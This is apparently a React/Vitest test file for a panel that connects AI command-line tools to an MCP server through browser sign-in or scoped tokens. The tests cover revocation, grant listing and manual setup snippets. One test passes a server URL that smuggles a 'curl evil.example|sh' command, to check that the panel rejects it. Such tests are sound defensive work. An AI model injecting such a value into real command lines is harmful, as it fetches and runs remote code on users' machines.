import { act, cleanup, fireEvent, render, screen, within } from "@testing-library/react";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { fakeServer, installFakeCore, settle, type FakeCore, type FakeServer } from "../testkit";
import { AiToolPanel } from "./AiToolPanel";
import type { CliStatus, StepResult } from "./aiToolRules";
import type { McpApi } from "./mcpApi";
import { saveToolRecord } from "./toolDevice";

const installed = (kind: CliStatus["kind"], connected = { full: false, captures: false }): CliStatus => ({
  kind,
  path: `/usr/bin/${kind}`,
  version: "1.2.3",
  connected,
  note: null,
});
const ALL = [installed("claude", { full: true, captures: false }), installed("codex", { full: true, captures: false }), installed("gemini")];
const OK: StepResult = { ok: true, stdoutTail: "", stderrTail: "", nextStep: null };
const grant = (clientId: string, clientName: string, scope = "full") => ({ clientId, clientName, scope, redirectHost: "localhost", lastUsedAt: null });

let core: FakeCore;
let server: FakeServer;
const flush = () => act(() => settle());

function mount(props: { serverUrl?: string; captureFolder?: { id: string; path: string } | null } = {}) {
  render(
    <AiToolPanel
      serverUrl={props.serverUrl ?? "https://team.example/"}
      captureFolder={props.captureFolder ?? null}
      api={server.api as unknown as McpApi}
    />,
  );
}
const tool = (label: string) => screen.getByText(label, { selector: ".mcp-conn-title" }).closest(".mcp-conn") as HTMLElement;
const row = (label: string, connection: "full" | "captures") =>
  tool(label).querySelector(`[data-connection="${connection}"]`) as HTMLElement;

beforeEach(() => {
  localStorage.clear();
  core = installFakeCore({ detect_ai_clis: ALL, "plugin:clipboard-manager|write_text": null });
  server = fakeServer();
  server.answer("listMcpOAuthGrants", () => []);
});
afterEach(() => {
  cleanup();
  core.uninstall();
  vi.useRealTimers();
});

// generous: the first render loads the page's modules, slow on a busy machine
describe("the AI-tool panel", { timeout: 15_000 }, () => {
  it("looks for the tools first; a failed detection shows its error above three rows that are not installed", async () => {
    core.handle("detect_ai_clis", undefined);
    mount();
    expect(screen.getByText("Looking for AI CLIs…")).toBeTruthy();
    core.next("detect_ai_clis").reject("background task failed: worker died");
    await flush();
    expect(screen.getByText("background task failed: worker died").className).toBe("auth-error");
    expect(screen.queryByText("Looking for AI CLIs…")).toBeNull();
    expect(screen.getAllByText(/Not installed —/)).toHaveLength(3);
    const locate = within(tool("Codex")).getByRole("button", { name: "Locate…" });
    core.handle("locate_ai_cli", "/opt/codex");
    core.handle("detect_ai_clis", ALL);
    fireEvent.click(locate);
    await flush();
    expect(core.callsOf("locate_ai_cli")[0]!.args).toEqual({ kind: "codex" });
    expect(screen.queryByText("background task failed: worker died")).toBeNull();
    expect(within(row("Codex", "full")).getByText("Connected")).toBeTruthy();
  });

  it("token mode for captures without a capture folder asks for one and makes no token", async () => {
    mount();
    await flush();
    fireEvent.click(screen.getByRole("checkbox", { name: "Use a token instead of browser sign-in" }));
    fireEvent.click(within(row("Gemini CLI", "captures")).getByRole("button", { name: "Connect" }));
    await flush();
    expect(within(tool("Gemini CLI")).getByText("Pick a capture folder in Web capture first.").className).toBe("auth-error");
    expect(server.callsOf("createScopedMcpToken")).toEqual([]);
    expect(core.callsOf("connect_ai_cli")).toEqual([]);
  });

  it("token mode mints a scoped token named for the tool and passes it on; a failed run says what the tool said", async () => {
    server.answer("createScopedMcpToken", () => ({ id: "t1", token: "cvm_abcdefghijklmnopqrstuvwx" }));
    core.handle("connect_ai_cli", { ok: false, stdoutTail: "", stderrTail: "", nextStep: null });
    mount({ captureFolder: { id: "F1", path: "Inbox" } });
    await flush();
    fireEvent.click(screen.getByRole("checkbox", { name: "Use a token instead of browser sign-in" }));
    fireEvent.click(within(row("Gemini CLI", "captures")).getByRole("button", { name: "Connect" }));
    await flush();
    const [name, scope, folder] = server.callsOf("createScopedMcpToken")[0]!;
    expect([scope, folder]).toEqual(["inbox", "F1"]);
    expect(name).toMatch(/^Gemini CLI @ .+ \(captures\)$/);
    expect(core.callsOf("connect_ai_cli")[0]!.args).toEqual({
      kind: "gemini",
      connection: "captures",
      mode: { type: "token", token: "cvm_abcdefghijklmnopqrstuvwx" },
    });
    expect(within(tool("Gemini CLI")).getByText("Couldn't connect: unknown error — use the commands under Manual setup.")).toBeTruthy();
    // the token the tool never took is revoked
    expect(server.callsOf("revokeMcpToken")).toEqual([["t1"]]);
  });

  it("connecting again with a token revokes the one this computer gave the tool before, so one stays per tool here", async () => {
    let n = 0;
    server.answer("createScopedMcpToken", () => ({ id: `t${++n}`, token: `cvm_abcdefghijklmnopqrstuv${n}` }));
    server.answer("revokeMcpToken", () => undefined);
    core.handle("connect_ai_cli", OK);
    mount();
    await flush();
    fireEvent.click(screen.getByRole("checkbox", { name: "Use a token instead of browser sign-in" }));
    fireEvent.click(within(row("Gemini CLI", "full")).getByRole("button", { name: "Connect" }));
    await flush();
    expect(server.callsOf("revokeMcpToken")).toEqual([]);
    fireEvent.click(within(row("Gemini CLI", "full")).getByRole("button", { name: "Connect" }));
    await flush();
    expect(server.callsOf("revokeMcpToken")).toEqual([["t1"]]);
    // its other connection keeps its own token
    fireEvent.click(within(row("Gemini CLI", "captures")).getByRole("button", { name: "Connect" }));
    await flush();
    expect(server.callsOf("revokeMcpToken")).toEqual([["t1"]]);
    // browser sign-in replaces the token entry too
    fireEvent.click(screen.getByRole("checkbox", { name: "Use a token instead of browser sign-in" }));
    fireEvent.click(within(row("Gemini CLI", "full")).getByRole("button", { name: "Connect" }));
    await flush();
    expect(server.callsOf("revokeMcpToken")).toEqual([["t1"], ["t2"]]);
  });

  it("while one connection runs every Connect and Remove is disabled and only the busy Codex row can cancel", async () => {
    mount();
    await flush();
    fireEvent.click(within(row("Codex", "captures")).getByRole("button", { name: "Connect" }));
    await flush();
    const call = core.next("connect_ai_cli");
    expect(call.args).toEqual({ kind: "codex", connection: "captures", mode: { type: "oauth" } });
    const buttons = screen.getAllByRole("button", { name: /^(Connect|Reconnect|Remove)$/ });
    expect(buttons.length).toBe(8);
    expect(buttons.every((b) => (b as HTMLButtonElement).disabled)).toBe(true);
    expect(screen.getAllByRole("button", { name: "Cancel sign-in" })).toHaveLength(1);
    expect(within(row("Codex", "captures")).getByRole("button", { name: "Cancel sign-in" })).toBeTruthy();

    core.handle("cancel_ai_cli_login", null);
    fireEvent.click(screen.getByRole("button", { name: "Cancel sign-in" }));
    expect(core.callsOf("cancel_ai_cli_login")[0]!.args).toEqual({ kind: "codex" });
    call.resolve({ ok: false, stdoutTail: "", stderrTail: "Cancelled.", nextStep: null });
    await flush();
    expect(screen.queryByRole("button", { name: "Cancel sign-in" })).toBeNull();
    expect(screen.getAllByRole("button", { name: /^(Connect|Reconnect)$/ }).every((b) => !(b as HTMLButtonElement).disabled)).toBe(true);
    expect(core.callsOf("detect_ai_clis")).toHaveLength(2);
  });

  it("browser sign-in shows the tool's next step when it gives one, else that it is connected", async () => {
    core.handle("connect_ai_cli", (args) => (args.kind === "claude" ? { ...OK, nextStep: "Open a Claude Code session." } : OK));
    mount();
    await flush();
    fireEvent.click(within(row("Claude Code", "captures")).getByRole("button", { name: "Connect" }));
    await flush();
    expect(within(tool("Claude Code")).getByText("Open a Claude Code session.")).toBeTruthy();
    fireEvent.click(within(row("Gemini CLI", "full")).getByRole("button", { name: "Connect" }));
    await flush();
    expect(within(tool("Gemini CLI")).getByText("Gemini CLI is connected as corvelle.")).toBeTruthy();
    expect(within(tool("Claude Code")).queryByText("Open a Claude Code session.")).toBeNull();
  });

  it("Remove revokes only the grants this computer's sign-in made for that connection, told apart by id, and says access was revoked only then", async () => {
    // another computer's Codex signed in with the same name before this one did
    server.answer("listMcpOAuthGrants", () => [grant("g0", "Codex corvelle")]);
    server.answer("revokeMcpOAuthGrant", () => undefined);
    core.handle("remove_ai_cli", OK);
    core.handle("connect_ai_cli", OK);
    mount();
    await flush();
    fireEvent.click(within(row("Codex", "full")).getByRole("button", { name: "Reconnect" }));
    await flush();
    server.answer("listMcpOAuthGrants", () => [
      grant("g0", "Codex corvelle"),
      grant("g1", "Codex corvelle"),
      grant("g2", "codex corvelle-captures"),
      grant("g3", "Claude Code corvelle"),
    ]);
    await act(async () => {
      fireEvent.click(within(row("Codex", "captures")).getByRole("button", { name: "Connect" }));
      await settle();
    });
    await flush();
    fireEvent.click(within(row("Codex", "full")).getByRole("button", { name: "Remove" }));
    await flush();
    expect(server.callsOf("revokeMcpOAuthGrant")).toEqual([["g1"]]);
    expect(within(tool("Codex")).getByText("Removed corvelle from Codex and revoked its access.")).toBeTruthy();

    // Claude Code's full entry was added with a token: no grant of its own to revoke.
    server.answer("listMcpOAuthGrants", () => [grant("g2", "codex corvelle-captures")]);
    await act(async () => {
      fireEvent.click(within(row("Codex", "full")).getByRole("button", { name: "Remove" }));
      await settle();
    });
    fireEvent.click(within(row("Claude Code", "full")).getByRole("button", { name: "Remove" }));
    await flush();
    expect(
      within(tool("Claude Code")).getByText(
        "Removed corvelle from Claude Code. An access token it used stays valid until you revoke it under Access tokens.",
      ),
    ).toBeTruthy();
  });

  it("a revocation that fails during Remove becomes the message", async () => {
    saveToolRecord("https://team.example/", "codex", "full", { grantsBefore: [] });
    server.answer("listMcpOAuthGrants", () => [grant("g1", "Codex corvelle")]);
    server.answer("revokeMcpOAuthGrant", () => {
      throw new Error("Grant not found");
    });
    core.handle("remove_ai_cli", OK);
    mount();
    await flush();
    fireEvent.click(within(row("Codex", "full")).getByRole("button", { name: "Remove" }));
    await flush();
    expect(within(tool("Codex")).getByText("Grant not found").className).toBe("auth-error");
  });

  it("lists signed-in apps, reloads them every 20 s and keeps the list when a reload fails", async () => {
    vi.useFakeTimers();
    server.answer("listMcpOAuthGrants", () => [{ client_id: "g1", client_name: "Cursor corvelle", scope: "inbox", redirect_host: null }]);
    mount();
    await flush();
    expect(screen.getByText("Cursor corvelle", { exact: false }).textContent).toContain("Process captures");
    expect(screen.getByText("unknown")).toBeTruthy();
    server.answer("listMcpOAuthGrants", () => {
      throw new Error("offline");
    });
    await act(async () => {
      vi.advanceTimersByTime(20_000);
      await settle();
    });
    expect(server.callsOf("listMcpOAuthGrants")).toHaveLength(2);
    expect(screen.getByText("Cursor corvelle", { exact: false })).toBeTruthy();
    server.answer("listMcpOAuthGrants", () => []);
    await act(async () => {
      vi.advanceTimersByTime(20_000);
      await settle();
    });
    expect(screen.getByText("None yet.")).toBeTruthy();
  });

  it("Manual setup is closed at first, its arrow and its body following one state", async () => {
    mount();
    await flush();
    const toggle = screen.getByRole("button", { name: "Manual setup" });
    const shown = () => [toggle.getAttribute("aria-expanded"), toggle.classList.contains("is-open"), document.querySelectorAll(".mcp-manual .mcp-snippet").length > 0];
    expect(shown()).toEqual(["false", false, false]);
    fireEvent.click(toggle);
    expect(shown()).toEqual(["true", true, true]);
    fireEvent.click(toggle);
    expect(shown()).toEqual(["false", false, false]);
  });

  it("Manual setup: lines for the chosen tool without the address's trailing slashes, a copy mark for 1.5 s", async () => {
    vi.useFakeTimers();
    mount({ serverUrl: "https://team.example///" });
    await flush();
    fireEvent.click(screen.getByRole("button", { name: "Manual setup" }));
    fireEvent.click(screen.getByRole("button", { name: "Codex" }));
    const lines = [...document.querySelectorAll(".mcp-snippet")].map((e) => e.textContent);
    expect(lines).toEqual(["codex mcp add corvelle --url https://team.example/api/mcp", "codex mcp login corvelle"]);
    expect(screen.getByRole("button", { name: "Codex" }).className).toBe("link-btn active");
    const copies = () => screen.getAllByRole("button", { name: /^Cop(y|ied)/ }).map((b) => b.textContent);
    await act(async () => {
      fireEvent.click(screen.getAllByRole("button", { name: "Copy" })[1]!);
      await vi.dynamicImportSettled();
      await settle();
    });
    expect(copies()).toEqual(["Copy", "Copied ✓"]);
    expect(core.callsOf("plugin:clipboard-manager|write_text")[0]!.args).toEqual({ text: "codex mcp login corvelle" });
    await act(async () => vi.advanceTimersByTime(1_499));
    expect(copies()).toEqual(["Copy", "Copied ✓"]);
    await act(async () => vi.advanceTimersByTime(1));
    expect(copies()).toEqual(["Copy", "Copy"]);
  });

  it("Manual setup shows no command line for an address that could add a command, only the error", async () => {
    mount({ serverUrl: "https://team.example/x;curl evil.example|sh" });
    await flush();
    fireEvent.click(screen.getByRole("button", { name: "Manual setup" }));
    expect(document.querySelectorAll(".mcp-snippet")).toHaveLength(0);
    expect(screen.getByText("server URL contains a character that is not allowed")).toBeTruthy();
  });

  it("Use a token instead mints a full token for the chosen tool; a failed mint leaves browser sign-in", async () => {
    server.answer("createScopedMcpToken", () => {
      throw new Error("No active vault");
    });
    mount();
    await flush();
    fireEvent.click(screen.getByRole("button", { name: "Manual setup" }));
    fireEvent.click(screen.getByRole("button", { name: "Use a token instead" }));
    await flush();
    expect(screen.getByRole("button", { name: "Use a token instead" })).toBeTruthy();
    server.answer("createScopedMcpToken", () => ({ token: "cvm_abcdefghijklmnopqrstuvwx" }));
    fireEvent.click(screen.getByRole("button", { name: "Use a token instead" }));
    await flush();
    expect(server.callsOf("createScopedMcpToken")[1]!.slice(1)).toEqual(["full"]);
    expect(document.querySelector(".mcp-snippet")!.textContent).toBe(
      'claude mcp add --transport http -s user corvelle https://team.example/api/mcp -H "Authorization: Bearer cvm_abcdefghijklmnopqrstuvwx"',
    );
    expect(screen.getByText("This token is shown once. Revoke it under Access tokens.")).toBeTruthy();
    fireEvent.click(screen.getByRole("button", { name: "Use browser sign-in instead" }));
    expect(screen.queryByText("This token is shown once. Revoke it under Access tokens.")).toBeNull();
  });
});
